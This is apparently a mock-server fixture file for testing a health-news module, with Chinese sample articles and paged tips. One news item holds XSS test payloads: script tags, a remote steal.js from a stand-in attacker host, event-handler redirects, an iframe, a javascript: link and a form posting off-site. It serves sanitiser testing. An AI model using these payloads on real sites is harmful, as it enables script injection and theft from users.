import { http, HttpResponse } from 'msw';

import { nativeJumpLink } from '../../src/channel/native_jump_link';
import type { FormValue } from './envelope';
import { errorReply, itemsReply, pageOf, pageReply, readQuery } from './envelope';
import { samplePicture } from './sample_pictures';
import { failureFor, isEmpty } from './sample_switches';
import { ruv } from './server_hosts';

/** Daily news and the tips of a page module, on the ruv server. */
export const healthWikiPaths = {
  news: 'app/i/ask/discover/news/detail',
  tips: 'app/i/ask/discover/knowledge/list',
} as const;

/** Where the news pictures are served; the news HTML names them with http. */
export const newsPictureBase = 'static.korvane-health.example/news/';

/** The news item whose HTML tries to run script and to leave the page. */
export const harmfulNewsId = 3666;
/** An address the harmful news names: the module must never ask for it. */
export const harmfulHost = 'evil.korvane-attacker.example';

/** A news item without a title: it cannot be shared. */
export const untitledNewsId = 3009;

const picture = (name: string) => `http://${newsPictureBase}${name}`;

interface SampleNews {
  id: number;
  title?: string;
  introduction: string;
  content: string;
  comment: string;
  day: string;
}

const news: SampleNews[] = [
  {
    id: 3001,
    title: '入冬后血压波动大，这三件事要做好',
    introduction: '气温骤降时血管收缩，血压容易升高，清晨是高发时段。',
    day: '2026-12-28',
    content:
      '<p>进入冬季，不少高血压患者发现自己的血压“不听话”了。气温每下降 1 摄氏度，收缩压平均会升高约 1 mmHg。</p>' +
      `<p><img src="${picture('blood_pressure.svg')}" alt="家庭测量血压"></p>` +
      '<h2>一、早晚各测一次</h2>' +
      '<p>起床后一小时内、服药和早餐前测一次，睡前再测一次，连续记录一周带给医生看。</p>' +
      '<h2>二、注意保暖</h2>' +
      '<ul><li>出门戴帽子和围巾</li><li>起床时先在被窝里活动手脚</li><li>洗澡水温不宜过高</li></ul>' +
      '<h2>三、不要自行停药</h2>' +
      '<ol><li>血压正常是药物在起作用</li><li>调整剂量请先咨询医生</li></ol>' +
      `<p>更多内容可阅读<a href="https://www.korvane-health.example/wiki/hypertension">高血压百科</a>。</p>`,
    comment:
      '<p>冬季是心脑血管事件的高发季节，规律监测比偶尔测一次更有意义。</p>' +
      `<p>有头晕、胸闷等不适，可以<a href="${nativeJumpLink('fastQuestion')}">在线问医生</a>。</p>`,
  },
  {
    id: 3002,
    title: '孩子反复咳嗽，是不是得了肺炎？',
    introduction: '咳嗽本身是保护性反射，关键看有没有发热和呼吸急促。',
    day: '2026-12-27',
    content:
      '<p>冬季幼儿园里咳嗽的孩子明显增多，家长最担心的就是肺炎。</p>' +
      '<h2>哪些情况要尽快就医</h2>' +
      '<ul><li>呼吸明显加快，或有“三凹征”</li><li>高热超过三天</li><li>精神差、吃奶少</li></ul>' +
      `<p><img src="${picture('child_cough.svg')}" alt="儿童咳嗽"></p>` +
      '<p>单纯的咳嗽不必急于用止咳药，多喝水、保持室内湿度更重要。</p>',
    comment: '<p>判断肺炎要靠医生听诊和必要的检查，家长观察的重点是呼吸和精神状态。</p>',
  },
  {
    id: 3003,
    title: '晚上总是睡不着？试试这份助眠清单',
    introduction: '固定作息、睡前远离屏幕，比安眠药更值得先试。',
    day: '2026-12-26',
    content:
      '<p>偶尔失眠很常见，长期失眠则会影响白天的精力和情绪。</p>' +
      '<ol><li>每天同一时间起床，周末也一样</li><li>睡前一小时不看手机</li><li>下午两点后不喝咖啡和浓茶</li></ol>',
    comment: '<p>如果失眠超过三个月，建议到睡眠专科就诊。</p>',
  },
  {
    id: harmfulNewsId,
    title: '冬季流感高发，接种疫苗正当时',
    introduction: '流感疫苗每年都需要接种，最好在流行季前完成。',
    day: '2026-12-25',
    content:
      '<p>每年 10 月到次年 3 月是流感的高发期。<script>window.parent.postMessage("pwned", "*");alert("脚本")</script></p>' +
      `<script src="https://${harmfulHost}/steal.js"></script>` +
      `<p onclick="alert('点击')" onmouseover="location.href='https://${harmfulHost}/hover'">六个月以上的健康人群都建议接种。</p>` +
      `<img src="${picture('flu_vaccine.svg')}" alt="流感疫苗" onerror="alert('图片')" onload="import('https://${harmfulHost}/onload.js')">` +
      `<iframe src="https://${harmfulHost}/frame.html" width="300" height="200"></iframe>` +
      `<p><a id="harmful-link" href="javascript:alert('链接')">查看接种点</a></p>` +
      `<form action="https://${harmfulHost}/post"><button type="submit">立即预约</button></form>` +
      `<p><a id="safe-link" href="https://www.korvane-health.example/vaccine/flu">接种须知</a></p>`,
    comment: '<p>老人、儿童和慢性病患者是流感重症的高危人群，更应及时接种。</p>',
  },
  {
    id: untitledNewsId,
    introduction: '没有标题的资讯。',
    day: '2026-12-24',
    content: '<p>这条资讯暂时没有标题。</p>',
    comment: '<p>暂无点评。</p>',
  },
  {
    // The news the developer page opens.
    id: 19,
    title: '久坐族的颈椎保养：每小时动一动',
    introduction: '低头看屏幕时颈椎承受的重量会成倍增加，定时活动是最简单的保护。',
    day: '2026-12-23',
    content:
      '<p>长时间低头办公、看手机，颈部肌肉一直处于紧张状态，时间久了容易出现酸痛和僵硬。</p>' +
      '<h2>每小时做一组颈部放松</h2>' +
      '<ol><li>缓慢低头、抬头各 5 次</li><li>左右转头各 5 次，动作要慢</li><li>双肩向后画圈 10 次</li></ol>' +
      '<p>显示器顶端与视线平齐，手机尽量举到眼前再看。</p>',
    comment: '<p>如果颈痛伴有手臂发麻、无力，应及时到骨科或康复科就诊。</p>',
  },
];

function newsJson(item: SampleNews) {
  return {
    id: item.id,
    cover_url: samplePicture(`content/news_${(item.id % 3) + 1}.svg`),
    ...(item.title !== undefined && { title: item.title }),
    introduction: item.introduction,
    content: item.content,
    comment: item.comment,
    active_date: `${item.day}T08:00:00+08:00`,
    active_date_str: item.day.replace(/-/g, '.'),
    active_date_timestamp: Date.parse(`${item.day}T08:00:00+08:00`) / 1000,
  };
}

const knowledgeTitles = [
  ['体检', '体检前一天需要空腹多久？', '一般空腹 8 到 12 小时，可以少量喝白开水。'],
  ['用药', '感冒药为什么不能同时吃两种', '很多复方感冒药含有相同成分，叠加容易过量。'],
  ['营养', '每天吃几个鸡蛋合适', '健康成年人每天一个鸡蛋，蛋黄也要吃。'],
  ['运动', '饭后多久可以运动', '饭后一小时再进行中等强度的运动更合适。'],
];

/** 26 tips (two pages of 20): news and knowledge by turns; one without a head name, one without a kind. */
const tips = Array.from({ length: 26 }, (_, i) => {
  const common = { short_title: null, head_pic_url: null, href_url: null };
  if (i % 2 === 0) {
    const item = news[(i / 2) % 4];
    return {
      ...(i !== 4 && { object_type: 141 }),
      ...common,
      ...(i !== 2 && { head_name: '资讯' }),
      news: newsJson(item),
    };
  }
  const [head, title, content] = knowledgeTitles[((i - 1) / 2) % knowledgeTitles.length];
  return {
    object_type: 142,
    ...common,
    head_name: head,
    knowledge: {
      id: 5200 + i,
      weapp_qrcode: null,
      thumbnail_url: samplePicture('content/tip.svg'),
      title: i < 9 ? title : `${title}（${i}）`,
      content,
      tag_ids: '12,18',
      tags: [{ id: 12, name: head }],
      publish_time: '2026-12-20 09:30:00',
      status: 1,
    },
  };
});

function idOf(value: FormValue | undefined): number | null {
  return typeof value === 'string' && /^\d+$/.test(value) ? Number(value) : null;
}

/** The picture every news picture address gets: a flat medical cross, as SVG. */
function newsPicture(): Response {
  const svg =
    '<svg xmlns="http://www.w3.org/2000/svg" width="686" height="386">' +
    '<rect width="100%" height="100%" fill="#E3F8F1"/>' +
    '<circle cx="343" cy="170" r="90" fill="#BDEEDD"/>' +
    '<rect x="283" y="150" width="120" height="40" rx="20" fill="#00C792"/>' +
    '<rect x="323" y="110" width="40" height="120" rx="20" fill="#00C792"/></svg>';
  return new HttpResponse(svg, { headers: { 'Content-Type': 'image/svg+xml' } });
}

export const healthWikiHandlers = [
  ruv.get(healthWikiPaths.news, ({ request }) => {
    const failure = failureFor(healthWikiPaths.news);
    if (failure) return failure;
    const id = idOf(readQuery(request).news_id);
    if (id === null) return errorReply(40001, '参数 news_id 不正确');
    const found = news.find((n) => n.id === id);
    if (found === undefined || isEmpty(healthWikiPaths.news)) return itemsReply([]);
    return itemsReply([newsJson(found)]);
  }),

  ruv.get(healthWikiPaths.tips, ({ request }) => {
    const failure = failureFor(healthWikiPaths.tips);
    if (failure) return failure;
    const query = readQuery(request);
    if (idOf(query.page_module_id) === null) return errorReply(40001, '参数 page_module_id 不正确');
    const page = pageOf(isEmpty(healthWikiPaths.tips) ? [] : tips, query);
    if ('badKey' in page) return errorReply(40001, `参数 ${page.badKey} 不正确`);
    return pageReply(page.items, page.totalPages);
  }),

  // Over https as the module asks on an https page; over http for the dev host's http origin.
  ...['https', 'http'].map((scheme) =>
    http.get(`${scheme}://${newsPictureBase}:name`, () => newsPicture()),
  ),
];
